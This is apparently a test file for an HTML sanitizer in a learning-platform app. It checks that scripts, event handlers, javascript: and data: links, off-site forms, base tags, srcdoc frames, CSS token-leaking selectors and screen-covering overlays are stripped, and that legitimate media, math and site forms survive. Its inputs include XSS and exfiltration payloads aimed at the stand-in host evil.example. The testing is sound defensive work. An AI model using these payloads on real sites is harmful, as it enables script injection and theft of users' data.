import { TestBed } from '@angular/core/testing';
import { CORE_APP_ORIGIN_FRAME_SANDBOX, CORE_FRAME_SANDBOX, CoreSiteHtmlSanitizer } from './site-html-sanitizer';

const SITE = 'https://school.example/lumora';

function sanitize(html: string, siteUrl: string | null = SITE): HTMLElement {
  const element = document.createElement('div');
  element.innerHTML = TestBed.inject(CoreSiteHtmlSanitizer).sanitize(html, siteUrl ?? undefined);

  return element;
}

describe('CoreSiteHtmlSanitizer', () => {
  it.each([
    ['a script element', '<p>Hi</p><script>window.hacked = 1</script>', 'script'],
    ['an event attribute', '<img src="x.png" onerror="window.hacked = 1">', '[onerror]'],
    ['a script address in a link', '<a href="javascript:window.hacked = 1">go</a>', '[href]'],
    ['a script address in a frame', '<iframe src="javascript:window.hacked = 1"></iframe>', 'iframe[src]'],
    ['a data address in a link', '<a href="data:text/html,&lt;script&gt;alert(1)&lt;/script&gt;">go</a>', '[href]'],
    ['a data address in a video', '<video src="data:video/mp4;base64,AAAA"></video>', '[src]'],
    ['a form posting to another site', '<form action="https://evil.example/steal" method="post"><input name="p"></form>', 'form'],
    ['a form posting to the app itself', '<form method="post"><input name="p"></form>', 'form'],
    ['a form of a look-alike host', '<form action="https://school.example.evil/lumora/x.php"></form>', 'form'],
    ['a form of the same host outside the site', '<form action="https://school.example/other/x.php"></form>', 'form'],
    ['a button posting elsewhere', '<form action="https://school.example/lumora/a.php"><button formaction="https://evil.example/">x</button></form>', '[formaction]'],
    ['an object', '<object data="https://evil.example/x.swf"></object>', 'object'],
    ['a frame with inline content', '<iframe srcdoc="&lt;script&gt;parent.hacked = 1&lt;/script&gt;"></iframe>', '[srcdoc]'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['an SVG script', '<svg><script>window.hacked = 1</script></svg>', 'script'],
    ['a style sheet that reads addresses', '<style>img[src*="token=a"] { background: url(https://evil.example/a) }</style><p>x</p>', 'style'],
    ['a style sheet inside SVG', '<svg><style>img[src*="token=b"] { fill: url(https://evil.example/b) }</style></svg>', 'style'],
  ])('removes %s', (_label, html, selector) => {
    expect(sanitize(html).querySelector(selector)).toBeNull();
  });

  it('keeps what site text needs: media, math, inline pictures, the site forms and frames', () => {
    const element = sanitize(
      '<p>Text <strong>bold</strong></p>' +
        '<img src="https://school.example/lumora/pluginfile.php/5/mod_page/content/pic.png" alt="A">' +
        '<img src="data:image/png;base64,iVBORw0KGgo=" alt="inline">' +
        '<video controls><source src="https://school.example/lumora/pluginfile.php/5/v.mp4"></video>' +
        '<math><mi>x</mi><mo>=</mo><mn>1</mn></math>' +
        '<span class="filter_mathjaxloader_equation">\\(x^2\\)</span>' +
        '<form action="https://school.example/lumora/search.php"><input name="q"></form>' +
        '<iframe class="h5p-iframe" src="https://school.example/lumora/h5p/embed.php?url=x"></iframe>',
    );

    expect(element.querySelector('strong')?.textContent).toBe('bold');
    expect(element.querySelectorAll('img')).toHaveLength(2);
    expect(element.querySelector('img[alt="inline"]')?.getAttribute('src')).toMatch(/^data:image\/png/);
    expect(element.querySelector('video source')).not.toBeNull();
    expect(element.querySelector('math mi')?.textContent).toBe('x');
    expect(element.querySelector('.filter_mathjaxloader_equation')?.textContent).toBe('\\(x^2\\)');
    expect(element.querySelector('form')?.getAttribute('action')).toBe('https://school.example/lumora/search.php');
    expect(element.querySelector('iframe')?.getAttribute('sandbox')).toBe(CORE_FRAME_SANDBOX);
  });

  it('reads relative frame addresses against the site, and gives a frame of the app no access to it', () => {
    const element = sanitize(
      '<iframe id="site" src="h5p/embed.php?url=x"></iframe>' +
        `<iframe id="app" src="${document.location.origin}/index.html"></iframe>` +
        '<iframe id="blank"></iframe>',
    );

    expect(element.querySelector('#site')?.getAttribute('src')).toBe('https://school.example/lumora/h5p/embed.php?url=x');
    expect(element.querySelector('#app')?.getAttribute('sandbox')).toBe(CORE_APP_ORIGIN_FRAME_SANDBOX);
    expect(element.querySelector('#blank')?.getAttribute('sandbox')).toBe(CORE_APP_ORIGIN_FRAME_SANDBOX);
  });

  it('keeps style attributes, which select nothing', () => {
    expect(sanitize('<p style="color: red">x</p>').querySelector('p')?.getAttribute('style')).toBe('color: red');
  });

  describe('keeps site text inside its box', () => {
    const styleOf = (style: string): CSSStyleDeclaration => sanitize(`<div id="t" style="${style}">x</div>`).querySelector<HTMLElement>('#t')!.style;

    it.each([
      ['a fixed layer over the app', 'position: fixed; top: 0; left: 0; width: 100%; color: red', { top: '0px', left: '0px', width: '100%', color: 'red' }],
      ['a fixed layer in capitals, marked important', 'POSITION: FIXED !important; color: red', { color: 'red' }],
      ['a sticky bar', 'position: sticky; top: 0', { top: '0px' }],
      ['an absolute layer on top of everything', 'position:absolute;z-index:2147483647;top:0;background-color:white', { 'top': '0px', 'background-color': 'white' }],
      ['a z-index alone', 'z-index: 10; margin-top: 4px', { 'margin-top': '4px' }],
      ['a position hidden in a variable', 'position: var(--where); color: red', { color: 'red' }],
      ['a position inherited from outside', 'position: inherit; color: red', { color: 'red' }],
      ['an element in the flow, moved a little', 'position: relative; top: 2px', { position: 'relative', top: '2px' }],
      ['the default position', 'position: static; color: blue', { position: 'static', color: 'blue' }],
    ])('drops what takes %s out of its box and keeps the rest', (_label, style, kept: Record<string, string>) => {
      const read = styleOf(style);

      for (const [name, value] of Object.entries(kept)) {
        expect(read.getPropertyValue(name)).toBe(value);
      }
      expect(read.getPropertyValue('z-index')).toBe('');
      expect(read.getPropertyValue('position')).toBe(kept['position'] ?? '');
    });

    it('leaves a style attribute that names neither as it was written, and removes one left empty', () => {
      const element = sanitize('<p id="a" style="color:red;font-weight:bold">x</p><p id="b" style="position: fixed; z-index: 3">y</p>');

      expect(element.querySelector('#a')?.getAttribute('style')).toBe('color:red;font-weight:bold');
      expect(element.querySelector('#b')?.hasAttribute('style')).toBe(false);
    });

    it('reads a name hidden behind an escape as the browser does', () => {
      const read = styleOf('posit\\69 on: fixed; color: red');

      expect(read.getPropertyValue('position')).toBe('');
      expect(read.getPropertyValue('color')).toBe('red');
    });
  });

  it('never lets a site frame open windows outside its sandbox', () => {
    const sandbox = sanitize('<iframe src="https://video.example/embed/1"></iframe>').querySelector('iframe')?.getAttribute('sandbox') ?? '';

    expect(sandbox.split(' ')).not.toContain('allow-popups-to-escape-sandbox');
    expect(sandbox.split(' ')).not.toContain('allow-top-navigation');
  });

  it('keeps no form at all when the text belongs to no site', () => {
    expect(sanitize('<form action="https://school.example/lumora/search.php"></form>', null).querySelector('form')).toBeNull();
  });

  describe('a text cleaned again', () => {
    const FORM = '<form action="https://school.example/lumora/search.php"><input name="q"></form><iframe src="embed.php"></iframe>';

    it('is cleaned once and gives the same result', () => {
      const sanitizer = TestBed.inject(CoreSiteHtmlSanitizer);
      const first = sanitizer.sanitize(FORM, SITE);
      const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
      try {
        expect(sanitizer.sanitize(FORM, SITE)).toBe(first);
        expect(parse).not.toHaveBeenCalled();
      } finally {
        parse.mockRestore();
      }
    });

    it.each([
      ['its site first', [SITE, 'https://other.example', null]],
      ['another site first', ['https://other.example', SITE, null]],
      ['no site first', [null, SITE, 'https://other.example']],
    ])('is still cleaned for the site it comes from, with %s', (_label, sites) => {
      const results = sites.map((site) => sanitize(FORM, site));
      const bySite = (site: string | null) => results[sites.indexOf(site)];

      expect(bySite(SITE).querySelector('form')).not.toBeNull();
      expect(bySite(SITE).querySelector('iframe')?.getAttribute('src')).toBe('https://school.example/lumora/embed.php');
      expect(bySite('https://other.example').querySelector('form')).toBeNull();
      expect(bySite('https://other.example').querySelector('iframe')?.getAttribute('src')).toBe('https://other.example/embed.php');
      expect(bySite(null).querySelector('form')).toBeNull();
    });

    it('without a site, reads relative frame addresses against the page as it is now', () => {
      const sanitizer = TestBed.inject(CoreSiteHtmlSanitizer);
      const base = document.createElement('base');
      const frameSrc = () => {
        const element = document.createElement('div');
        element.innerHTML = sanitizer.sanitize('<iframe src="embed.php"></iframe>');

        return element.querySelector('iframe')?.getAttribute('src');
      };
      const before = frameSrc();
      try {
        base.href = 'https://elsewhere.example/app/';
        document.head.append(base);

        expect(frameSrc()).toBe('https://elsewhere.example/app/embed.php');
      } finally {
        base.remove();
      }
      expect(frameSrc()).toBe(before);
    });
  });
});
